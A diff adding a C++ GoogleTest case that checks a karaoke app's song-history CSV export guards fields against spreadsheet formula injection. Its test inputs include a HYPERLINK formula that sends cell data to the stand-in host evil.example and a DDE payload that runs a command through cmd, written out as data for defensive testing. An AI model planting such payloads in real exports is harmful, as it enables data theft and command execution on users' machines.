@@ -1,6 +1,7 @@
 // SPDX-License-Identifier: GPL-3.0-or-later
 // Tonight's history: its lines, a line torn by a crash, the CSV's exact bytes and the key a
 // singer last sang a song at.
+#include <gmock/gmock.h>
 #include <gtest/gtest.h>
 
 #include <fstream>
@@ -62,6 +63,43 @@ TEST(SongHistory, CsvBytesQuoteWhatRfc4180Asks) {
               "2026-12-16T21:05:09+01:00,Ann,A,A.zip,2,185\r\n"
               "2026-12-16T21:05:09+01:00,\"Bob \"\"The Voice\"\", Jr.\",B,B.zip,-3,7\r\n"
               "t,\"\xC3\x89lise\nLine\",C,\"caf\xC3\xA9, ol\xC3\xA9.cdg\",0,0\r\n");
+}
+
+// A spreadsheet runs a cell starting with =, +, -, @ (or a tab or CR before one) as a
+// formula; names come from any phone. Such a field opens with a ', inside the quotes when
+// RFC 4180 quotes it; others, and the numbers we write ourselves, stay as they are.
+TEST(SongHistory, CsvGuardsFieldsASpreadsheetWouldRunAsFormulas) {
+    const struct {
+        const char* name;
+        const char* field;  // as the Singer column must read
+    } cases[] = {
+        {R"x(=HYPERLINK("http://evil.example/?"&A1,"click"))x",
+         R"x("'=HYPERLINK(""http://evil.example/?""&A1,""click"")")x"},
+        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\tx", "'\tx"},
+        {"\rx", "\"'\rx\""},
+        {"=1,2", "\"'=1,2\""},
+        {"'=1", "'=1"},
+        {"Ann", "Ann"},
+        {"Smith, Jo", "\"Smith, Jo\""},
+        {"a-b", "a-b"},
+        {"Ann =1", "Ann =1"},
+        {" =1", " =1"},
+        {"", ""},
+    };
+    for (const auto& c : cases) {
+        const std::string csv = sung_songs_csv({{"t", c.name, "A", "A.zip", -3, 7}});
+        EXPECT_EQ(csv,
+                  "Time,Singer,Track ID,File Name,Key,Seconds Played\r\n"
+                  "t," +
+                      std::string(c.field) + ",A,A.zip,-3,7\r\n")
+            << c.name;
+    }
+    // Every text column is guarded, not the singer's alone.
+    EXPECT_THAT(sung_songs_csv({{"=t", "Ann", "+id", "-a.zip", 0, 0}}),
+                ::testing::EndsWith("\r\n'=t,Ann,'+id,'-a.zip,0,0\r\n"));
 }
 
 TEST(SongHistory, LastKeyIsTheSingersLatestForThatTrack) {
